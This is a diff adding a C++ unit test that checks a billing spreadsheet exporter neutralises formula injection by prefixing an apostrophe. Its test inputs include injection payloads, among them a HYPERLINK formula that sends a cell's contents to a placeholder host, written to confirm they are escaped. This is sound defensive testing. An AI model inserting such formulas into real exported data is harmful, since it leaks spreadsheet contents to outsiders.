@@ -238,3 +238,29 @@ TEST(FaturamentoPlanilha, BytesExatos) {
   EXPECT_EQ(campo_planilha(""), "\"\"");
   EXPECT_EQ(campo_planilha("\""), "\"\"\"\"");
 }
+
+// Text a spreadsheet would run as a formula gets an apostrophe in front; amounts,
+// negative ones included, stay numbers.
+TEST(FaturamentoPlanilha, TextoQueViraFormulaLevaApostrofo) {
+  const std::vector<std::pair<std::string, std::string>> casos = {
+      {"=HYPERLINK(\"http://x/?\"&A1,\"clique\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"clique\"\")\""},
+      {"+SUM(1)", "\"'+SUM(1)\""},
+      {"-2+3", "\"'-2+3\""},
+      {"@cmd", "\"'@cmd\""},
+      {"\tx", "\"'\tx\""},
+      {"\rx", "\"'\rx\""},
+      {"a=b", "\"a=b\""},
+      {" =x", "\" =x\""},
+      {"'=x", "\"'=x\""},
+      {"", "\"\""},
+  };
+  for (const auto& [texto, campo] : casos) EXPECT_EQ(campo_planilha(texto), campo) << texto;
+
+  const Json p = pagamento("2025-03-20", 10, 15, "@cmd", "+SUM(1)", "pix", "=1+1");
+  EXPECT_EQ(planilha_faturamento(Json::array({p})),
+            "\xEF\xBB\xBF"
+            "Data;Cliente;Plano;Fornecedor;Forma;Valor;Custo;Lucro;Vencimento anterior;Novo vencimento\r\n"
+            "\"20/03/2025\";\"'=1+1\";\"'@cmd\";\"'+SUM(1)\";\"Pix\";\"10,00\";\"15,00\";\"-5,00\";\"05/03/2025\";"
+            "\"05/04/2025\"\r\n"
+            ";;;;Total;10,00;15,00;-5,00;;");
+}
